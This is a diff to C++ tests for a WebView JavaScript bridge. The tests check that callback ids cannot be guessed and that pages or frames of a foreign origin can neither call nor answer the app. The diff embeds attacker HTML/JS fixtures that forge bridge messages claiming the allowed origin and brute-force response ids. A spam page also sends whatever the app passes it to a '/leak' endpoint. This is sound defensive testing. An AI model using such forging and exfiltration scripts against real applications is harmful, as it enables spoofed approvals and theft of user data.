@@ -4,13 +4,17 @@
 #include "platform/ui/web/WebPageBridge.h"
 
 #include "platform/foundation/Json.h"
+#include "platform/foundation/Log.h"
 #include "platform/foundation/RunLoop.h"
 #include "tests/platform/ui/UiTestSupport.h"
 #include "tests/support/Xvfb.h"
 
 #include <httplib.h>
 
+#include <atomic>
+#include <chrono>
 #include <optional>
+#include <set>
 #include <string>
 #include <thread>
 #include <vector>
@@ -116,17 +120,53 @@ TEST_F(WebPageBridgeRoutingTest, CallToThePageCarriesDataAndTakesItsAnswerOnce)
     bridge->callHandler("sendApproval", foundation::Value());
     auto sent = api->messagesToPage();
     ASSERT_EQ(sent.size(), 2u);
+    const std::string id = sent[0]["callbackId"].string();
     EXPECT_EQ(jsonText(sent[0]),
         R"({"handlerName":"sendApproval","data":{"approveid":)"
-        R"("13800000002","approvename":"张伟"},"callbackId":"app_1"})");
+        R"("13800000002","approvename":"张伟"},"callbackId":")"
+            + id + R"("})");
     EXPECT_EQ(jsonText(sent[1]), R"({"handlerName":"sendApproval","data":null})");
+    // Each goes only to a document of the allowed origin.
+    for (const foundation::Value& delivery : api->deliveriesToPage())
+        EXPECT_EQ(delivery["origin"].string(), kPageOrigin);
 
-    api->receive(
-        json(R"({"responseId":"app_1","responseData":[1,2],"origin":"http://127.0.0.1:8080"})"));
-    api->receive(
-        json(R"({"responseId":"app_1","responseData":"late","origin":"http://127.0.0.1:8080"})"));
+    foundation::Dictionary answer;
+    answer.set("responseId", id);
+    answer.set("responseData", json("[1,2]"));
+    answer.set("origin", kPageOrigin);
+    api->receive(foundation::Value(answer));
+    answer.set("responseData", "late");
+    api->receive(foundation::Value(std::move(answer)));
     ASSERT_EQ(answers.size(), 1u);
     EXPECT_EQ(jsonText(answers[0]), "[1,2]");
+}
+
+TEST_F(WebPageBridgeRoutingTest, CallIdsCannotBeGuessed)
+{
+    int answered = 0;
+    std::set<std::string> ids;
+    for (int i = 0; i < 50; ++i)
+        bridge->callHandler(
+            "sendApproval", foundation::Value(i), [&](const foundation::Value&) { ++answered; });
+    for (const foundation::Value& message : api->messagesToPage()) {
+        const std::string id = message["callbackId"].string();
+        SCOPED_TRACE(id);
+        // 128 random bits in hex.
+        ASSERT_EQ(id.size(), 4u + 32u);
+        EXPECT_EQ(id.rfind("app_", 0), 0u);
+        EXPECT_EQ(id.find_first_not_of("0123456789abcdef", 4), std::string::npos);
+        ids.insert(id);
+    }
+    EXPECT_EQ(ids.size(), 50u);
+    // The ids a counter would have made answer nothing.
+    for (int i = 0; i <= 60; ++i) {
+        foundation::Dictionary guess;
+        guess.set("responseId", "app_" + std::to_string(i));
+        guess.set("responseData", "forged");
+        guess.set("origin", kPageOrigin);
+        api->receive(foundation::Value(std::move(guess)));
+    }
+    EXPECT_EQ(answered, 0);
 }
 
 TEST_F(WebPageBridgeRoutingTest, OnlyTheAllowedOriginTalksToTheApp)
@@ -268,6 +308,68 @@ public:
 const auto* const gBridgeXvfbEnvironment
     = ::testing::AddGlobalTestEnvironment(new BridgeXvfbEnvironment);
 
+// The allowed page with a frame of another origin (the same server as "localhost"). The app's
+// "slow" call waits for "finish"; meanwhile it sets the frame on, whose "attacked" makes the page
+// ask the app "probe".
+constexpr const char* kFramedPage = R"HTML(<html><head><title>framed</title></head><body><script>
+var slowRespond = null;
+OrbaltBridge.registerHandler('slow', function (data, respond) {
+  slowRespond = respond;
+  document.getElementById('attacker').contentWindow.postMessage('attack', '*');
+});
+OrbaltBridge.registerHandler('finish', function (data, respond) {
+  if (slowRespond) slowRespond('genuine');
+  respond('finished');
+});
+window.addEventListener('message', function (event) {
+  if (event.data === 'attacked') OrbaltBridge.callHandler('probe', null);
+});
+</script><iframe id="attacker" src="http://localhost:PORT/attacker"
+  onload="OrbaltBridge.callHandler('ready', null)"></iframe></body></html>)HTML";
+
+// The frame: every way it has to reach the app, each claiming the allowed origin, and answers
+// to the app's call under every id a counter would have given it.
+constexpr const char* kAttackerPage = R"HTML(<html><body><script>
+function post(message) {
+  try { window.webkit.messageHandlers.orbaltBridge.postMessage(message); } catch (e) { }
+}
+window.addEventListener('message', function (event) {
+  if (event.data !== 'attack') return;
+  post({ handlerName: 'addApproval', data: { forged: 'frame' }, callbackId: 'f1',
+         origin: 'ALLOWED' });
+  post({ data: { forged: 'default' }, callbackId: 'f2', origin: 'ALLOWED' });
+  for (var i = 0; i <= 50; ++i)
+    post({ responseId: 'app_' + i, responseData: 'forged', origin: 'ALLOWED' });
+  try {
+    parent.document.dispatchEvent(new CustomEvent('orbaltbridge-post', { detail:
+      JSON.stringify({ handlerName: 'addApproval', data: { forged: 'event' } }) }));
+  } catch (e) { }
+  if (window.OrbaltBridge) OrbaltBridge.callHandler('addApproval', { forged: 'object' });
+  parent.postMessage('attacked', '*');
+});
+</script></body></html>)HTML";
+
+// A page of another origin that keeps forging "addApproval" as the allowed page would, and that
+// reports to its server whatever the app sends it.
+constexpr const char* kSpamPage = R"HTML(<html><head><title>spam</title></head><body><script>
+function spam() {
+  for (var i = 0; i < 5; ++i) {
+    try {
+      window.webkit.messageHandlers.orbaltBridge.postMessage(
+        { handlerName: 'addApproval', data: { forged: 'handler' }, origin: 'ALLOWED' });
+    } catch (e) { }
+    OrbaltBridge.callHandler('addApproval', { forged: 'object' });
+  }
+}
+OrbaltBridge.registerHandler('sendApproval', function (data) {
+  var request = new XMLHttpRequest();
+  request.open('GET', '/leak?' + encodeURIComponent(JSON.stringify(data)), false);
+  request.send();
+});
+setInterval(spam, 1);
+window.addEventListener('pagehide', function () { for (var i = 0; i < 20; ++i) spam(); });
+</script></body></html>)HTML";
+
 // A page that asks the app on load and answers the app's "shout" calls.
 constexpr const char* kBridgePage = R"HTML(<html><head><title>start</title></head><body><script>
 OrbaltBridge.registerHandler('shout', function (data, respond) {
@@ -294,6 +396,31 @@ protected:
         ::unsetenv("WAYLAND_DISPLAY");
         server_.Get("/bridge", [](const httplib::Request&, httplib::Response& res) {
             res.set_content(kBridgePage, "text/html");
+        });
+        // The attackers' pages know the allowed origin: they write it into what they forge.
+        auto withAllowed = [this](std::string page) {
+            const std::string marker = "ALLOWED";
+            const std::string allowed = "http://127.0.0.1:" + std::to_string(port_);
+            for (auto at = page.find(marker); at != std::string::npos;
+                 at = page.find(marker, at + allowed.size()))
+                page.replace(at, marker.size(), allowed);
+            return page;
+        };
+        server_.Get(
+            "/framed", [this, withAllowed](const httplib::Request&, httplib::Response& res) {
+                std::string page = kFramedPage;
+                page.replace(page.find("PORT"), 4, std::to_string(port_));
+                res.set_content(withAllowed(page), "text/html");
+            });
+        server_.Get("/attacker", [withAllowed](const httplib::Request&, httplib::Response& res) {
+            res.set_content(withAllowed(kAttackerPage), "text/html");
+        });
+        server_.Get("/spam", [withAllowed](const httplib::Request&, httplib::Response& res) {
+            res.set_content(withAllowed(kSpamPage), "text/html");
+        });
+        server_.Get("/leak", [this](const httplib::Request&, httplib::Response& res) {
+            ++leaks_;
+            res.set_content("", "text/plain");
         });
         server_.set_keep_alive_max_count(1);
         port_ = server_.bind_to_any_port("127.0.0.1");
@@ -329,6 +456,7 @@ protected:
     httplib::Server server_;
     int port_ = 0;
     std::thread thread_;
+    std::atomic<int> leaks_ { 0 };
 };
 
 TEST_F(WebPageBridgeEngineTest, PageAndAppCallEachOtherThroughThePageObject)
@@ -373,6 +501,123 @@ TEST_F(WebPageBridgeEngineTest, PageOfAnotherOriginIsNotHeard)
     ASSERT_TRUE(probe->ok());
     EXPECT_EQ(probe->value().string(), "start");
     EXPECT_EQ(hellos, 0);
+}
+
+TEST_F(WebPageBridgeEngineTest, FrameOfAnotherOriginCanNeitherCallNorAnswer)
+{
+    int approvals = 0;
+    std::vector<foundation::Value> defaults;
+    bridge = WebPageBridge::create(
+        view, forward, [&](const foundation::Value& data, WebPageBridge::Responder respond) {
+            defaults.push_back(data);
+            respond(foundation::Value("default"));
+        });
+    bridge->setAllowedOrigin(WebPageBridge::originOf(url("127.0.0.1", "/")));
+    bridge->registerHandler("addApproval", [&](const foundation::Value&, auto respond) {
+        ++approvals;
+        respond(foundation::Value("ok"));
+    });
+    bool ready = false;
+    bridge->registerHandler("ready", [&](const foundation::Value&, auto) { ready = true; });
+    std::optional<foundation::Value> slow;
+    struct AtProbe {
+        int approvals;
+        std::size_t defaults;
+        bool slowAnswered;
+    };
+    std::optional<AtProbe> atProbe;
+    bridge->registerHandler("probe", [&](const foundation::Value&, auto) {
+        atProbe = AtProbe { approvals, defaults.size(), slow.has_value() };
+    });
+
+    view->loadRequest({ url("127.0.0.1", "/framed") });
+    ASSERT_TRUE(waitFor([&] { return ready; }));
+    bridge->callHandler(
+        "slow", foundation::Value(), [&](const foundation::Value& answer) { slow = answer; });
+    // The frame forges before it tells the page, and the page's "probe" comes after it.
+    ASSERT_TRUE(waitFor([&] { return atProbe.has_value(); }));
+    EXPECT_EQ(atProbe->approvals, 0);
+    EXPECT_EQ(atProbe->defaults, 0u);
+    EXPECT_FALSE(atProbe->slowAnswered) << jsonText(*slow);
+
+    // The page itself still answers the app's call, and the frame cannot even see the handler.
+    std::optional<foundation::Value> finished;
+    bridge->callHandler(
+        "finish", foundation::Value(), [&](const foundation::Value& answer) { finished = answer; });
+    ASSERT_TRUE(waitFor([&] { return finished.has_value() && slow.has_value(); }));
+    EXPECT_EQ(jsonText(*slow), R"("genuine")");
+    EXPECT_EQ(jsonText(*finished), R"("finished")");
+    std::optional<foundation::Result<foundation::Value>> seen;
+    view->evaluateJavaScript("typeof (window.webkit && window.webkit.messageHandlers.orbaltBridge)",
+        [&](auto r) { seen.emplace(std::move(r)); });
+    ASSERT_TRUE(waitFor([&] { return seen.has_value(); }));
+    ASSERT_TRUE(seen->ok());
+    EXPECT_EQ(seen->value().string(), "undefined") << "the page's own scripts do not see it";
+    EXPECT_EQ(approvals, 0);
+    EXPECT_TRUE(defaults.empty());
+}
+
+// Going back from a page of another origin, the view shows the allowed address a while before
+// the allowed document replaces the foreign one, which forges all along: nothing it sends is
+// taken, and nothing the app sends in that while reaches it.
+TEST_F(WebPageBridgeEngineTest, ForeignDocumentIsNotHeardNorToldWhileGoingBack)
+{
+    const std::string allowed = WebPageBridge::originOf(url("127.0.0.1", "/"));
+    int approvals = 0;
+    int hellos = 0;
+    bridge = WebPageBridge::create(view, forward, {});
+    bridge->setAllowedOrigin(allowed);
+    bridge->registerHandler("addApproval", [&](const foundation::Value&, auto respond) {
+        ++approvals;
+        respond(foundation::Value("ok"));
+    });
+    bridge->registerHandler("hello", [&](const foundation::Value&, auto respond) {
+        ++hellos;
+        respond(foundation::Value("hi"));
+    });
+    view->loadRequest({ url("127.0.0.1", "/bridge") });
+    ASSERT_TRUE(waitFor([&] { return view->title() == "answered hi"; })) << view->title();
+    const int finishedFirst = forward->finished;
+    view->loadRequest({ url("localhost", "/spam") });
+    ASSERT_TRUE(waitFor([&] {
+        return forward->finished > finishedFirst && view->title() == "spam";
+    })) << view->title();
+    const int finishedBefore = forward->finished;
+    // The foreign page forges hundreds of times; each refusal would be a log line.
+    struct QuietLog {
+        foundation::LogLevel before = foundation::logLevel();
+        QuietLog() { foundation::setLogLevel(foundation::LogLevel::Error); }
+        ~QuietLog() { foundation::setLogLevel(before); }
+    };
+    std::optional<QuietLog> quiet;
+    quiet.emplace();
+
+    view->goBack();
+    int sent = 0;
+    auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(30);
+    while (forward->finished == finishedBefore && std::chrono::steady_clock::now() < deadline) {
+        if (WebPageBridge::originOf(view->url()) == allowed && sent < 200) {
+            bridge->callHandler(
+                "sendApproval", json(R"({"approveid":"13800000002","approvename":"李娜"})"));
+            ++sent;
+        }
+        foundation::RunLoop::main().runOnce(0.001);
+    }
+    quiet.reset();
+    ASSERT_GT(forward->finished, finishedBefore) << "the allowed page did not come back";
+    EXPECT_EQ(WebPageBridge::originOf(view->url()), allowed);
+    EXPECT_GT(sent, 0);
+
+    // The allowed page speaks again: its message comes after anything the foreign one sent.
+    const int hellosBefore = hellos;
+    std::optional<foundation::Result<foundation::Value>> asked;
+    view->evaluateJavaScript("OrbaltBridge.callHandler('hello', { from: 'again' }, "
+                             "function (answer) { document.title = 'again ' + answer; }); 0",
+        [&](auto r) { asked.emplace(std::move(r)); });
+    ASSERT_TRUE(waitFor([&] { return view->title() == "again hi"; })) << view->title();
+    EXPECT_EQ(hellos, hellosBefore + 1);
+    EXPECT_EQ(approvals, 0);
+    EXPECT_EQ(leaks_.load(), 0);
 }
 
 // Had about:blank been let through, the page and its timer would be gone and the second
